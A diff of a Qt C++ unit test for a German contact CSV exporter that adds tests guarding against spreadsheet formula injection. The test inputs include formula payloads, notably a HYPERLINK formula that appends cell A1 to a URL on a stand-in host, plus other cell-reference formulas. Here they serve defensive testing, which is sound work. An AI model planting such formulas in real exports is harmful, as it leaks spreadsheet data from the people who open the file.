@@ -1,5 +1,6 @@
 #include "CsvReader.h"
 #include "CsvWriter.h"
+#include "SpreadsheetText.h"
 #include "UserError.h"
 
 #include <QStringEncoder>
@@ -42,6 +43,9 @@ private Q_SLOTS:
     void unknownLayout();
     void roundTrip_data();
     void roundTrip();
+    void formulaGuard_data();
+    void formulaGuard();
+    void derivedColumnsGuarded();
 };
 
 void TestCsv::writer_data()
@@ -51,10 +55,11 @@ void TestCsv::writer_data()
 
     const QString text =
         u"\"Name\";\"Telefon\";\"Adresse\";\"Geburtstag\";\"info\";\"Vorname\";\"Nachname\";"
-        "\"Straße\";\"PLZ\";\"Ort\";\"E-Mail\"\r\n"
+        "\"Straße\";\"PLZ\";\"Ort\";\"Land\";\"E-Mail\"\r\n"
         "\"Jürgen Müßig\";\"0170 1 (mobil); 030 2 (privat)\";\"Königsallee 1, 40212 "
         "Düsseldorf\";\"24.12.1980\";\"E-Mail: j@m.de\r\n\"\"Zitat\"\"; mit "
-        "Semikolon\";\"Jürgen\";\"Müßig\";\"Königsallee 1\";\"40212\";\"Düsseldorf\";\"j@m.de\"\r\n"_s;
+        "Semikolon\";\"Jürgen\";\"Müßig\";\"Königsallee 1\";\"40212\";\"Düsseldorf\";\"\";"
+        "\"j@m.de\"\r\n"_s;
     QTest::newRow("Windows-1252") << CsvWriter::Encoding::Windows1252 << latin1(text);
     QTest::newRow("UTF-8 with BOM")
         << CsvWriter::Encoding::Utf8WithBom << QByteArray("\xEF\xBB\xBF" + text.toUtf8());
@@ -181,6 +186,13 @@ void TestCsv::roundTrip_data()
     QTest::newRow("awkward, Windows-1252") << CsvWriter::Encoding::Windows1252 << awkward;
     QTest::newRow("beyond Windows-1252, UTF-8")
         << CsvWriter::Encoding::Utf8WithBom << Contact{u"Łukasz 😀"_s, {}, {}, {}, u"Ω"_s};
+    QTest::newRow("would-be formulas and apostrophes")
+        << CsvWriter::Encoding::Windows1252
+        << Contact{u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s, u"+49 30 1234567"_s,
+                   u"'=1+1"_s, u"'"_s, u"'Hallo\r\n=2"_s};
+    QTest::newRow("apostrophes before would-be formulas")
+        << CsvWriter::Encoding::Utf8WithBom
+        << Contact{u"''+A1"_s, u"\t-1"_s, u" @x"_s, u"''"_s, u"\r\n- Notiz"_s};
     // After the file's own byte-order mark, one that starts a field is text.
     QTest::newRow("fields starting with U+FEFF, UTF-8")
         << CsvWriter::Encoding::Utf8WithBom
@@ -201,6 +213,86 @@ void TestCsv::roundTrip()
     QCOMPARE(result.contacts.constLast().adresse, contact.adresse);
     QCOMPARE(result.contacts.constLast().geburtstag, contact.geburtstag);
     QCOMPARE(result.contacts.constLast().info, contact.info);
+}
+
+void TestCsv::formulaGuard_data()
+{
+    QTest::addColumn<QString>("field");
+    QTest::addColumn<QString>("written");
+
+    auto guarded = [](const QString& field) -> QString { return u'\'' + field; };
+    const QStringList formulas = {
+        u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s,
+        u"=1+1"_s,
+        u"+1+A1"_s,
+        u"-A1"_s,
+        u"@SUM(A1:A2)"_s,
+        u"\t=1+1"_s,
+        u"\tkein Zeichen"_s,
+        u"\r\nZeile"_s,
+        u"\nZeile"_s,
+        u"  =1+1"_s,
+        u"\u00A0=1+1"_s,
+        u"- Notiz"_s,
+        u"-"_s,
+        u"+49 30 1234567 (mobil)"_s,
+        u"+49 30 1234567; 030 2"_s,
+        u"\uFF1D1+1"_s,
+        u"'=1+1"_s,
+        u"''+A1"_s,
+        u"'\t"_s,
+    };
+    for (const QString& field : formulas)
+        QTest::addRow("guarded: %s", qPrintable(field)) << field << guarded(field);
+    const QStringList plain = {
+        u"+49 30 1234567"_s,
+        u"-5"_s,
+        u"+49 (30) 123-45"_s,
+        u"+49/30/123.45"_s,
+        u" +49 30 1"_s,
+        u"+(0)30 1"_s,
+        u"24.12.1980"_s,
+        u"030 1234567"_s,
+        u"Müller"_s,
+        u"a=b"_s,
+        u"'Hallo"_s,
+        u"'"_s,
+        u"O'Neill"_s,
+        u""_s,
+        u" "_s,
+        u"1+1"_s,
+    };
+    for (const QString& field : plain)
+        QTest::addRow("as it is: %s", qPrintable(field)) << field << field;
+}
+
+// A spreadsheet takes no exported field for a formula; a telephone number
+// or a date still reads as written.
+void TestCsv::formulaGuard()
+{
+    QFETCH(QString, field);
+    QFETCH(QString, written);
+
+    const QByteArray bytes =
+        CsvWriter(CsvWriter::Encoding::Utf8WithBom).write({Contact{{}, {}, {}, {}, field}});
+    const QList<QStringList> rows = CsvReader::rows(CsvReader::decode(bytes), u';');
+    QCOMPARE(rows.size(), 2);
+    QCOMPARE(rows[1].value(CsvWriter::header().indexOf(u"info"_s)), written);
+    QCOMPARE(SpreadsheetText::unguarded(written), field);
+}
+
+// The columns derived for a mail merge are guarded as well: a name that
+// starts with a tab gives a family name "=1+1".
+void TestCsv::derivedColumnsGuarded()
+{
+    const QStringList fields =
+        CsvWriter::fields({u"\t=1+1"_s, {}, u"=A1, 10115 =B1"_s, {}, u"Notiz\r\n=D1@example.de"_s});
+    QCOMPARE(fields.size(), CsvWriter::header().size());
+    for (const QString& field : fields)
+        QVERIFY2(!SpreadsheetText::readsAsFormula(field), qPrintable(field));
+    QCOMPARE(fields.at(CsvWriter::header().indexOf(u"Nachname"_s)), u"'=1+1"_s);
+    QCOMPARE(fields.at(CsvWriter::header().indexOf(u"Ort"_s)), u"'=B1"_s);
+    QCOMPARE(fields.at(CsvWriter::header().indexOf(u"E-Mail"_s)), u"'=D1@example.de"_s);
 }
 
 QTEST_GUILESS_MAIN(TestCsv)
